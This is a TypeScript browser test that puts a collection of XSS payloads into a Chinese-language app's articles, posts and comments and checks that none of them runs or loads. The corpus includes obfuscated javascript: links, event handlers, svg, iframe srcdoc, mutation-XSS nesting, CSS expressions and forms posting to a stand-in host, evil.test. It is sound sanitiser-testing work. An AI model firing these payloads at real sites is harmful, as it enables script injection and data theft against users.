/*
 * Puts hostile markup into an article, a post and a comment and checks that it neither runs nor
 * loads nor turns into live elements. The article is opened twice: as the service stored it, then
 * with the raw markup put back into the answer on its way to the page. Dialogs, outside requests
 * and window.__xss are judged at the very end, so the two collectors are attached before sign-up
 * opens the app.
 */
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import { callApi } from '../support/api';
import { newPhone, snap } from '../support/browser';
import { takePolicyRefusals } from '../support/guard';
import { drawPictures } from '../support/profile';
import { useServiceAndBrowser } from '../support/setup';
import { signUpThroughLogin } from '../support/sign-in';
import { navigate, shown } from '../support/screens';
import { apiMember, card, outsideRequests, publishByApi, runOps } from '../support/timeline';

const env = useServiceAndBrowser();

// Each payload that ran would leave its name in window.__xss or open a dialog; each outside address would be a request.
/** `picture`: how the safe picture names its file; `broken`: the address of pictures meant to fail. */
const article = (picture: string, broken: string) => `
<h1>冬季相亲会安全须知</h1>
<p>参加活动前请读完下面几条。</p>
<h2>活动须知</h2>
<ul><li>请携带身份证件</li><li>现场不收取任何额外费用</li></ul>
<p><a href="https://example.org/rules">活动规则全文</a></p>
<p><img ${picture} alt="活动现场"></p>
<script>window.__xss = 'script'</script>
<img src="${broken}" onerror="window.__xss='onerror'">
<img src="https://evil.test/track.png">
<p><a href="javascript:window.__xss='js-link'">脚本链接</a></p>
<p><a href="&#106;&#97;vascript&#58;window.__xss='entity'">实体链接</a></p>
<p><a href="JaVaScRiPt&colon;window.__xss='colon'">大小写链接</a></p>
<svg><script>window.__xss='svg'</script></svg>
<svg onload="window.__xss='svg-onload'"><circle r="5"/></svg>
<iframe src="https://evil.test/frame"></iframe>
<iframe srcdoc="<script>parent.__xss='srcdoc'</script>"></iframe>
<form action="https://evil.test/collect"><input name="q" value="x"><button>提交</button></form>
<p style="background:url(https://evil.test/bg.png);width:expression(window.__xss='css')">样式段落</p>
<style>@import url(https://evil.test/x.css); body{background:url(https://evil.test/b.png)}</style>
<div style="behavior:url(https://evil.test/x.htc)">行为段落</div>
<math><mtext><table><mglyph><style><img src=${broken} onerror="window.__xss='mxss'"></style></mglyph></table></mtext></math>
<object data="https://evil.test/x.swf"></object>
<embed src="https://evil.test/x.swf">
<meta http-equiv="refresh" content="0;url=https://evil.test">
<link rel="stylesheet" href="https://evil.test/x.css">
<video src="https://evil.test/v.mp4" poster="https://evil.test/p.png"></video>
<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据链接</a></p>
<p>&lt;script&gt;window.__xss='escaped'&lt;/script&gt;</p>`;

/**
 * Posts and comments are plain text, so the card has to show this string character for character;
 * it doubles as the expected value further down.
 */
const POST = `<script>window.__xss='post'</script><img src=x onerror="window.__xss='post-img'"><a href="javascript:window.__xss='post-link'">看这里</a><iframe src="https://evil.test/p"></iframe>`;
/**
 * The image's handler calls alert instead of setting window.__xss, which is why the test listens
 * for dialogs as well.
 */
const COMMENT = `<img src="https://evil.test/c.png" onerror="alert('comment')"><svg onload="window.__xss='comment'">`;

describe('the XSS corpus', () => {
  it('in an article, a post and a comment: nothing runs, nothing is fetched from elsewhere, the article’s safe markup still shows', async () => {
    const dir = mkdtempSync(join(tmpdir(), 'quenvia-xss-'));
    const { context, page } = await newPhone(env.browser);
    try {
      // The array is handed out now and read at the end; requests made in between are what it is
      // there to gather.
      const outside = outsideRequests(context, env.service);
      const dialogs: string[] = [];
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        // An open dialog holds up the page. Dismissing it lets the run go on, so a payload that
        // got through is reported by its message and not as a timeout.
        void dialog.dismiss();
      });
      await signUpThroughLogin(page, env.service);

      const [picture] = await drawPictures(page, [{ colour: '#f7b2cf', w: 800, h: 500 }]);
      writeFileSync(join(dir, 'pic.png'), picture.buffer);
      // The import takes the picture from beside the HTML, under the name used in src. The image
      // with the onerror handler names the same file here; in the raw round it points to x, which
      // resolves against the app's own address and so is no outside request.
      writeFileSync(join(dir, 'article.html'), article('src="pic.png"', 'pic.png'));
      const imported = await runOps(env.service, ['article', 'import', join(dir, 'article.html'), '--category', 'xss', '--category-name', '安全测试']);
      expect(imported).toMatchObject({ code: 0, out: expect.stringContaining('已导入文章') });
      // The command prints the id after a hash, so "#12" gives 12. Without a match this would be
      // NaN, and the wait for the article's heading would fail.
      const articleId = Number(/#(\d+)/.exec(imported.out)?.[1]);

      const author = await apiMember(env.service, '测试作者');
      const postId = await publishByApi(env.service, author.token, POST);
      await callApi(env.service, 'POST', '/sns/comment', { eventId: postId, content: COMMENT }, author.token);

      // The imported article, cleaned by the service; then the same markup uncleaned, as if a row had been written by hand:
      // the app's own cleaning must hold alone.
      const stored = (await callApi<{ content: string }>(env.service, 'GET', `/cms/article/get?articleId=${articleId}`, undefined, author.token)).data!.content;
      // Stored markup names the picture by a key, not by its file name. The raw round needs this
      // key, or its safe picture could not load.
      const key = /ossfileid="([^"]+)"/.exec(stored)![1];
      // The cleaned round has to come first: the route added for the raw one stays on the page and
      // would replace the stored content there too.
      for (const variant of ['cleaned', 'raw'] as const) {
        if (variant === 'raw')
          await page.route('**/api/cms/article/get?*', async (route) => {
            // The service still answers for real; only the content field is swapped, so the page
            // receives the rest of the answer as usual.
            const answer = await route.fetch();
            const json = (await answer.json()) as { data: { content: string } };
            json.data.content = article(`ossfileid="${key}"`, 'x');
            await route.fulfill({ response: answer, json });
          });
        await navigate(page, `/pages/article/index?articleId=${articleId}`);
        const body = shown(page).locator('.app-rich-text');
        await body.getByRole('heading', { name: '活动须知' }).waitFor();
        await expect(body.locator('li').allTextContents()).resolves.toEqual(['请携带身份证件', '现场不收取任何额外费用']);
        await expect(body.getByRole('link', { name: '活动规则全文' }).getAttribute('href')).resolves.toBe('https://example.org/rules');
        // Gives false until the picture has loaded and its origin after that, so one comparison
        // proves both that it shows and that the service delivered it.
        await expect
          .poll(() => body.locator('img[alt="活动现场"]').evaluate((img) => (img as HTMLImageElement).naturalWidth > 0 && new URL((img as HTMLImageElement).src).origin))
          .toBe(env.service.url);
        // Attributes are listed beside elements because a harmless tag that is kept could still
        // carry a handler or an address in its style.
        await expect(body.locator('script, iframe, form, input, object, embed, style, svg, math, link, meta, [style*="url"], [poster], video[src], [onerror], [onload]').count()).resolves.toBe(0);
        // What is left of a dangerous link is its text.
        for (const name of ['脚本链接', '实体链接', '大小写链接', '数据链接']) {
          await expect(body.getByText(name).getAttribute('href')).resolves.toBeNull();
          // If a script were still bound to the text, the click would set it off.
          await body.getByText(name).click();
        }
        // Markup escaped in the source must come out as visible text, once. Decoded a second time
        // it would be a script element and the count would be 0.
        await expect(body.getByText("<script>window.__xss='escaped'</script>").count()).resolves.toBe(1);
        await snap(page, `xss-article-${variant}`);
        // Parsing the uncleaned markup, Chromium holds the page's policy against its style attributes and elements
        // even in the parser's inert document: refused there, they are a second wall, not a fault. Nothing else may be.
        const refusals = takePolicyRefusals();
        if (variant === 'cleaned') expect(refusals).toEqual([]);
        else expect(refusals.filter((text) => !/inline style|style-src-(attr|elem) refused inline/.test(text))).toEqual([]);
      }

      await navigate(page, '/pages/sns/timeline/timeline');
      const post = card(page, '看这里');
      await post.waitFor();
      await expect(post.locator('.sns-event-text').textContent()).resolves.toBe(POST);
      await expect(post.locator('.sns-comment-list-text').textContent()).resolves.toBe(COMMENT);
      // The same text and no elements inside it together show that the strings were inserted as
      // text and not parsed.
      await expect(post.locator('.sns-event-text *, .sns-comment-list-text *').count()).resolves.toBe(0);
      await snap(page, 'xss-post');

      // Give anything that was to run or load the time to do so.
      await page.waitForTimeout(500);
      expect(await page.evaluate(() => (window as unknown as { __xss?: string }).__xss)).toBeUndefined();
      expect(dialogs).toEqual([]);
      expect(outside).toEqual([]);
    } finally {
      await context.close();
      rmSync(dir, { recursive: true, force: true });
    }
  });
});
